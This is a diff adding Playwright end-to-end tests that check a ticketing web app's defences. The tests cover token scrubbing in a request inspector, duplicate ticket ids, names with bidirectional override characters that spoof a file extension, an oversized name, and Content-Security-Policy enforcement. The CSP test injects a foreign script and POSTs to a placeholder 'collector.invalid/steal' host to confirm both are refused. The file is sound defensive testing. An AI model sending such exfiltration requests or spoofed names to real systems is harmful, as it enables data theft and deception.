@@ -1,0 +1,163 @@
+// What a hostile or careless service may send, and the web page's own defences: an answer that
+// echoes the token, tickets sharing an id, names with bidirectional overrides, a name of fifty
+// million characters, and the Content-Security-Policy the page runs under.
+import type { Page } from '@playwright/test';
+
+import {
+  BIDI_LAST_NAME,
+  BIDI_TICKET_ID,
+  DUPLICATED_TICKET_ID,
+  HOSTILE_EVENT_ID,
+  HUGE_NAME_TICKET_ID,
+} from '../sandbox/hostile';
+import { CODE_A, SHOWCASE_EVENT, openEvent, signIn, ticketTile, tokensSeen } from './support/door';
+import { SANDBOX, cspViolations, expect, test, type SandboxControl } from './support/fixtures';
+
+const BIDI_CONTROLS = /[\u202A-\u202E\u2066-\u2069]/;
+const HUGE_NAME_CHARS = 50_000_000;
+
+async function withHostileData(sandbox: SandboxControl, spec: Record<string, boolean | number>): Promise<void> {
+  await sandbox.call('POST', 'hostile', spec);
+}
+
+async function tileTitle(page: Page, ticketId: bigint): Promise<string> {
+  return ticketTile(page, ticketId).first().evaluate((tile) => tile.textContent ?? '');
+}
+
+test('the inspector scrubs a token that the service echoes in an answer, on screen and when copied', async ({
+  page,
+  sandbox,
+  context,
+}) => {
+  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
+  await signIn(page);
+  const [token] = await tokensSeen(sandbox);
+  expect(token).toBeDefined();
+  await page.getByTestId('events.title').click({ delay: 900 });
+  await page.getByTestId('settings.debug_api_switch').click();
+  await expect(page.getByTestId('top_banner')).toHaveText('Отладка запросов включена');
+  await page.getByTestId('settings.back').click();
+
+  // A 401 page that repeats the request's Authorization header, as some gateways do.
+  await sandbox.fault({
+    path: 'app/tickets',
+    status: 401,
+    contentType: 'text/html; charset=utf-8',
+    body: `<html><body><h1>401</h1><pre>Authorization: Bearer ${token}</pre><p>token=${token}</p></body></html>`,
+  });
+  await page.getByTestId(`events.tile.${SHOWCASE_EVENT}`).click();
+  await expect(page.getByTestId('tickets.failure')).toBeVisible();
+
+  await page.getByTestId('inspector.open').click();
+  await page.getByTestId(/^inspector\.call\.\d+$/).filter({ hasText: 'app/tickets' }).first().click();
+  const body = page.getByTestId('inspector.response.body');
+  await expect(body).toContainText('Authorization: Bearer ***');
+  await expect(body).toContainText('token=***');
+  await page.getByTestId('inspector.copy').click();
+  await expect(page.getByText('Скопировано')).toBeVisible();
+  const copied = await page.evaluate(() => navigator.clipboard.readText());
+  expect(copied).toContain('token=***');
+  const shown = await page.locator('body').innerText();
+  for (const text of [copied, shown]) {
+    expect(text).not.toContain(token!);
+    expect(text).not.toContain(CODE_A);
+  }
+});
+
+test('two tickets sharing an id each get a tile of their own, and the counter agrees', async ({ page, sandbox }) => {
+  await withHostileData(sandbox, { duplicateIds: true });
+  await signIn(page);
+  await openEvent(page, HOSTILE_EVENT_ID);
+  await expect(page.getByTestId('tickets.counter')).toHaveText('1/3');
+  await expect(ticketTile(page, DUPLICATED_TICKET_ID)).toHaveCount(2);
+  await expect(ticketTile(page, 7002n)).toHaveCount(1);
+  for (const name of ['Первый', 'Второй', 'Третий']) {
+    await expect(page.getByTestId('tickets.list').getByText(name, { exact: false })).toBeVisible();
+  }
+  // The second of the pair opens as itself.
+  await ticketTile(page, DUPLICATED_TICKET_ID).filter({ hasText: 'Второй' }).click();
+  await expect(page.getByTestId('ticket.name')).toHaveText('Дублев Второй');
+});
+
+test('a name with bidirectional overrides is drawn without them, and is found by its stored text', async ({
+  page,
+  sandbox,
+}) => {
+  await withHostileData(sandbox, { bidiNames: true });
+  await signIn(page);
+  await openEvent(page, HOSTILE_EVENT_ID);
+  const title = await tileTitle(page, BIDI_TICKET_ID);
+  expect(title).not.toMatch(BIDI_CONTROLS);
+  expect(title).toContain('ИВАНОВexe.gnp');
+  expect(title).toContain('Пётр');
+
+  // Searching goes through the text as received.
+  const search = page.getByTestId('tickets.search_field');
+  await search.click();
+  await page.keyboard.type(BIDI_LAST_NAME.slice(0, 6));
+  await expect(ticketTile(page, BIDI_TICKET_ID)).toBeVisible();
+
+  await ticketTile(page, BIDI_TICKET_ID).click();
+  const name = await page.getByTestId('ticket.name').textContent();
+  expect(name).toBe('ИВАНОВexe.gnp Пётр');
+});
+
+test('a name of fifty million characters is drawn cut, in the tile and on the ticket page', async ({ page, sandbox }) => {
+  // Decoding an answer of 50 MB takes its time on a busy machine; nothing here waits for a time.
+  test.setTimeout(240_000);
+  await withHostileData(sandbox, { hugeNameChars: HUGE_NAME_CHARS });
+  await signIn(page);
+  await page.getByTestId(`events.tile.${HOSTILE_EVENT_ID}`).click();
+  const tile = ticketTile(page, HUGE_NAME_TICKET_ID);
+  await expect(tile).toBeVisible({ timeout: 180_000 });
+  const title = await tileTitle(page, HUGE_NAME_TICKET_ID);
+  expect(title.length).toBeLessThan(1000);
+  expect(title).toContain('…');
+  expect(title).toContain('Огромный');
+  const label = await tile.getAttribute('aria-label');
+  expect(label?.length ?? 0).toBeLessThan(1000);
+
+  await tile.click();
+  const name = page.getByTestId('ticket.name');
+  await expect(name).toContainText('Огромный', { timeout: 60_000 });
+  expect(((await name.textContent()) ?? '').length).toBeLessThan(1000);
+  // The page still answers: back to the list, which still holds the ticket.
+  await page.getByTestId('ticket.back').click();
+  await expect(tile).toBeVisible();
+});
+
+test('the page runs under its Content-Security-Policy, which refuses foreign scripts and requests', async ({
+  page,
+}) => {
+  const response = await page.goto('/');
+  expect(response?.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
+  expect(policy).toContain(`connect-src 'self' ${SANDBOX}`);
+
+  // The app itself works under it: sign-in, the list and the search worker.
+  await expect(page.getByTestId('auth.code_field')).toBeVisible();
+  await page.getByTestId('auth.code_field').pressSequentially(CODE_A);
+  await expect(page.getByTestId('auth.code_field')).toHaveValue(CODE_A);
+  await page.getByTestId('auth.sign_in').click();
+  await openEvent(page, SHOWCASE_EVENT);
+  await page.getByTestId('tickets.search_field').click();
+  await page.keyboard.type('000123');
+  await expect(ticketTile(page, 110101)).toBeVisible();
+  expect(await cspViolations(page)).toEqual([]);
+
+  // A foreign script and a request to a host the build does not name are refused and reported.
+  const outcome = await page.evaluate(async () => {
+    const script = document.createElement('script');
+    script.src = 'https://scripts.invalid/x.js';
+    document.head.appendChild(script);
+    let fetched = 'sent';
+    await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).catch(() => (fetched = 'refused'));
+    return fetched;
+  });
+  expect(outcome).toBe('refused');
+  await expect
+    .poll(async () => (await cspViolations(page)).map((v) => v.split(' ')[0]).sort())
+    .toEqual(['connect-src', 'script-src-elem']);
+  await cspViolations(page, { clear: true });
+});
